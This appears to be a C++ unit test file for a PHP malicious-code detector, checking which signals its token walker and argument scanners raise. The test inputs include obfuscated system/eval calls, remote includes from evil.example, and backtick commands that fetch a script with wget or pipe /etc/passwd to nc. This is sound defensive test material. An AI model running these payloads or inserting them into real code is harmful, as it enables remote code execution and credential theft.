/*
 * Checks the evidence found by walking PHP tokens. walk() tokenizes a text, merges adjacent
 * identifiers and passes the result to collectPHPTokenEvidence; the table then compares the signal
 * names in order. Many rows expect nothing, because prose and code in other languages use the same
 * words as PHP calls. Separate tests read weights, confidence and context from the records. The
 * last table calls the two argument scanners directly on unmerged tokens.
 */
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "analyzers/php/php_evidence.h"
#include "analyzers/php/php_lexer.h"
#include "analyzers/php/php_normalize.h"
#include "php_test_util.h"

namespace quarn::analyzers {
namespace {

using testutil::Signals;

std::vector<PHPSemanticEvidence> walk(const std::string& text) {
  return collectPHPTokenEvidence(mergeAdjacentIdents(tokenizePHP(text)), text, "payload", text);
}

struct WalkCase {
  const char* name;
  std::string input;
  // Repeated signals are listed as often as they occur. Signals drawn from a combination, such as
  // php_tag_with_superglobal, come after the ones they rest on.
  std::vector<std::string> want;
};

void PrintTo(const WalkCase& c, std::ostream* os) { *os << c.name; }

class PHPTokenEvidence : public ::testing::TestWithParam<WalkCase> {};

// A listed name with parentheses is not enough for a signal: "The eval() function is disabled"
// reads as prose and gives none. After an open tag the prose check is skipped, so the same words
// report code_execution. Bare words in parentheses also read as prose, as in "system (version 2)",
// but system(id) at the end of the text or before ";" or "or" is a call.
TEST_P(PHPTokenEvidence, Signals) {
  const auto& c = GetParam();
  EXPECT_EQ(Signals(walk(c.input)), c.want);
}

// Called expressions are folded to a name before the lookup. str_rot13('fl'.'fgrz') joins to
// "flfgrz" and rotates to "system", so the call reports command_execution. A variable takes its
// last assignment: after 'system' and then 'trim', $f('x') is just a variable_function_call.
// 'ev'.'al' gives nothing, since PHP can't call eval by a string name. An include looks at the
// next five tokens, so five parentheses hide the $x behind them. Backticks need shell-like content
// and a place where PHP code could stand.
const WalkCase kWalkCases[] = {
    {"call", "system('id');", {"command_execution"}},
    {"name_without_call", "system is down", {}},
    {"prose_mention", "The eval() function is disabled", {}},
    {"prose_skipped_after_open_tag", "<?php the eval() function is disabled", {"php_open_tag", "code_execution"}},
    {"words_after_call_are_prose", "eval($x) is", {}},
    {"prose_around_call", "Merge writing of networking system (net2) today", {}},
    {"broken_quotes_are_no_prose", "eval(str_rot13('flfgrz('vq');'));",
     {"code_execution", "eval_obfuscated", "obfuscation_decode"}},
    {"prose_bare_words_in_parens", "Our system (version 2) was updated", {}},
    {"single_bare_word_is_a_call", "system(id)", {"command_execution"}},
    {"single_bare_word_then_word", "Eval (trial) period", {}},
    {"single_bare_word_then_infix", "system(id) or die", {"command_execution"}},
    {"single_bare_word_then_semicolon", "system(id); x", {"command_execution"}},
    {"keyword_operand_is_a_call", "system(new Cmd)", {"command_execution"}},
    {"bare_words_after_open_tag", "<?php system(version 2)", {"php_open_tag", "command_execution"}},
    {"include_empty_parens", "include() is removed", {}},
    {"prose_mention_of_file_call", "file() returns $lines", {}},
    {"obfuscated_eval", "eval(base64_decode($x))", {"code_execution", "eval_obfuscated", "obfuscation_decode"}},
    {"obfuscation_scan_stops_at_first_group", "eval(foo(1) . base64_decode($x))",
     {"code_execution", "obfuscation_decode"}},
    {"obfuscated_assert_with_chr", "assert(chr(115))", {"code_execution", "eval_obfuscated"}},
    {"assert_string_payload", "assert('system(1)')", {"code_execution", "assert_eval_payload"}},
    {"assert_harmless_string", "assert('x > 1')", {"code_execution"}},
    {"assert_request_value", "assert($_GET['x']);", {"code_execution", "superglobal_access"}},
    {"assert_c_expression", "assert(N < 64 && \"Broken invariant\");", {}},
    {"assert_c_call", "assert(!empty());", {}},
    {"dangerous_callback", "array_map('system', $_GET['c'])",
     {"callback_abuse", "dangerous_callback_command_execution", "superglobal_access"}},
    {"harmless_callback", "array_map('trim', $a)", {"callback_abuse"}},
    {"callback_case_folded", "call_user_func('PassThru', $x)", {"dynamic_call", "dangerous_callback_command_execution"}},
    {"include_superglobal", "include $_GET['f'];", {"dynamic_inclusion", "superglobal_access"}},
    {"include_literal", "include 'header.php';", {}},
    {"require_once_concat", "require_once(__DIR__ . '/x.php');", {"dynamic_inclusion"}},
    {"include_call_expression", "include(getenv('X'));", {"dynamic_inclusion", "info_disclosure"}},
    {"include_beyond_five", "include ( ( ( ( ( $x", {}},
    {"include_remote", "include 'http://evil.example/s.txt';", {"dynamic_inclusion"}},
    {"require_ftp_call", "require_once('FTP://evil.example/x');", {"dynamic_inclusion"}},
    {"include_input_stream", "include \"php://input\";", {"dynamic_inclusion"}},
    {"include_suppressed", "@include($_GET['f']);", {"dynamic_inclusion", "superglobal_access"}},
    {"include_ternary", "include($a ? $b : 'x.php');", {"dynamic_inclusion"}},
    {"graphql_include_directive", "images @include(if: $withImages) { url }", {}},
    {"include_in_changelog", "* netlink.c: Include \"xlat/types.h\". (main): Change type", {}},
    {"include_in_sentence", "packagers should still include src/mod.c in the tarball", {}},
    {"variable_call", "$f('id')", {"variable_function_call"}},
    {"variable_holds_concatenation", "$f='sys'.'tem';$f('id');", {"variable_function_call", "command_execution"}},
    {"variable_holds_reversed_name", "$f = strrev('metsys'); echo 1; $f($_GET['c']);",
     {"variable_function_call", "command_execution", "superglobal_access"}},
    {"variable_last_assignment_counts", "$f='system'; $f='trim'; $f('x');", {"variable_function_call"}},
    {"variable_holds_other_value", "$f=$_GET['f']; $f('x');", {"superglobal_access", "variable_function_call"}},
    {"perl_foreach_is_no_call", "for my $sub ( $package->_also_export ) {", {}},
    {"keyword_before_called_variable", "return $f('id');", {"variable_function_call"}},
    {"superglobal_element_called", "$_GET['f']('id')", {"superglobal_access", "variable_function_call"}},
    {"nested_element_called", "$a[0][1]($b)", {"variable_function_call"}},
    {"element_not_called", "$a['f'] = $b[0];", {}},
    {"superglobal_any_case", "$_get $globals", {"superglobal_access", "superglobal_access"}},
    {"varvar", "$$name", {"variable_variable"}},
    {"varvar_with_superglobal", "$$n = $_POST;",
     {"variable_variable", "superglobal_access", "user_controlled_var_function"}},
    {"backtick_shell", "`ls -la`", {"backtick_execution"}},
    {"backtick_word", "`id`", {}},
    {"backtick_statement", ";`wget http://x/s.sh`;", {"backtick_execution"}},
    {"backtick_short_echo_tag", "<?=`id`?>", {"php_short_tag", "backtick_execution"}},
    {"backtick_echo", "echo `whoami`;", {"backtick_execution"}},
    {"backtick_assigned", "$o = `uname`;", {"backtick_execution"}},
    {"backtick_in_sentence", "Run `ls -la` to list the files", {}},
    {"backtick_in_parenthesis", "list the files (`ls -la`) first", {}},
    {"backtick_markdown_fence", "```bash\nnode-gyp configure build\n```", {}},
    {"backtick_shell_assignment", "prog=`echo $0 | sed 's|.*/||'`", {}},
    {"backtick_template_literal", "console.log(`child process exited with code ${code}`);", {}},
    {"backtick_pipe_in_call", "log(`cat /etc/passwd | nc x 9`);", {"backtick_execution"}},
    {"callee_concatenated", "('sys'.'tem')('id');", {"command_execution"}},
    {"callee_reversed", "strrev('metsys')($_GET['c']);", {"command_execution", "superglobal_access"}},
    {"callee_base64", "base64_decode('c3lzdGVt')('id');", {"obfuscation_decode", "command_execution"}},
    {"callee_rot13_of_concat", "str_rot13('fl'.'fgrz')('id');", {"obfuscation_decode", "command_execution"}},
    {"callee_string", "'passthru'('id');", {"command_execution"}},
    {"callee_eval_is_no_function", "('ev'.'al')('1');", {}},
    {"callee_harmless", "strrev('mirt')(' x ');", {}},
    {"callee_method_result", "$o->strrev('metsys')('id');", {}},
    {"open_tag_superglobal", "<?php echo $_POST['x'];",
     {"php_open_tag", "superglobal_access", "php_tag_with_superglobal"}},
    {"short_tag", "<?= $x ?>", {"php_short_tag"}},
    {"merged_call", "sys/**/tem('id')", {"command_execution"}},
    {"namespaced_call", "\\system('id')", {"command_execution"}},
    {"repeated_calls_not_deduplicated", "system(1);system(2)", {"command_execution", "command_execution"}},
};

// The generated names must be unique within the suite and use letters, digits and underscores, or
// gtest rejects them at startup.
INSTANTIATE_TEST_SUITE_P(Cases, PHPTokenEvidence, ::testing::ValuesIn(kWalkCases),
                         [](const auto& info) { return std::string(info.param.name); });

TEST(PHPTokenEvidenceRecord, CopiesClassRowAndContext) {
  auto ev = walk("system('id');");
  // Checked before indexing, so a missing record fails the test instead of reading past the end.
  ASSERT_EQ(ev.size(), 1u);
  EXPECT_EQ(ev[0].Confidence, 5);
  EXPECT_EQ(ev[0].Weight, 3.5);
  EXPECT_EQ(ev[0].Location, "payload");
  EXPECT_EQ(ev[0].Context, "system('id');");

  auto dec = walk("eval(base64_decode($x))");
  ASSERT_EQ(dec.size(), 3u);
  EXPECT_EQ(dec[2].Confidence, 2);
  EXPECT_EQ(dec[2].Weight, 1.0);
}

TEST(PHPTokenEvidenceRecord, AssertPayloadContextIsTheString) {
  auto ev = walk("assert('system(1)')");
  ASSERT_EQ(ev.size(), 2u);
  EXPECT_EQ(ev[1].Signal, "assert_eval_payload");
  // The quotes are gone here, while the assert call itself keeps the whole payload as its context.
  EXPECT_EQ(ev[1].Context, "system(1)");
  EXPECT_EQ(ev[1].Weight, 3.5);
  EXPECT_EQ(ev[0].Context, "assert('system(1)')");
}

// Calls the collector directly because walk() uses one text for both roles. The tokens come from
// the decoded form and the context from the raw one, so "%74" stays visible and the newline turns
// into a space.
TEST(PHPTokenEvidenceRecord, ContextComesFromRawPayload) {
  const std::string raw = "sys%74em('x')\n";
  auto ev = collectPHPTokenEvidence(tokenizePHP("system('x')"), "system('x')", "body", raw);
  ASSERT_EQ(ev.size(), 1u);
  EXPECT_EQ(ev[0].Context, "sys%74em('x') ");
  EXPECT_EQ(ev[0].Location, "body");
}

// callback holds the signal class of the function found and not its name: 'exec' is expected as
// command_execution. An empty string means none was found.
struct ArgScanCase {
  const char* name;
  std::string input;  // tokens; the scan starts at index 2 (after "name(")
  bool obfuscated;
  std::string callback;
};

void PrintTo(const ArgScanCase& c, std::ostream* os) { *os << c.name; }

class PHPArgumentScan : public ::testing::TestWithParam<ArgScanCase> {};

TEST_P(PHPArgumentScan, Finds) {
  const auto& c = GetParam();
  // Both scanners run on every row, so a row for one also checks that the other stays silent.
  auto toks = tokenizePHP(c.input);
  // Index 2 skips the name and its opening parenthesis, so the scan starts at the first argument.
  EXPECT_EQ(hasObfuscationArg(toks, 2), c.obfuscated);
  EXPECT_EQ(findDangerousCallbackArg(toks, 2), c.callback);
}

// Both scans end at the first closing parenthesis, whatever group it closes. In f(g(1), 'exec')
// that is the one after 1, so 'exec' is not seen. Opening parentheses don't stop them, which is
// why f(g(h('exec'))) is found two levels down. Without a closing parenthesis the scan runs to the
// last token, passing over 'x' to reach 'phpinfo'.
const ArgScanCase kArgScanCases[] = {
    {"decoder_direct", "f(str_rot13($x))", true, ""},
    {"decoder_after_close", "f($a) . gzinflate($b)", false, ""},
    {"string_callback", "f('exec', 1)", false, "command_execution"},
    {"string_after_group_close", "f(g(1), 'exec')", false, ""},
    {"nested_second_level", "f(g(h('exec')))", false, "command_execution"},
    {"unterminated", "f('x', 'phpinfo'", false, "info_disclosure"},
    {"upper_case_decoder", "f(BASE64_DECODE($x))", true, ""},
};

// The prefix "Cases" can be used again because the suite name sets these tests apart from the ones
// above.
INSTANTIATE_TEST_SUITE_P(Cases, PHPArgumentScan, ::testing::ValuesIn(kArgScanCases),
                         [](const auto& info) { return std::string(info.param.name); });

}  // namespace
}  // namespace quarn::analyzers
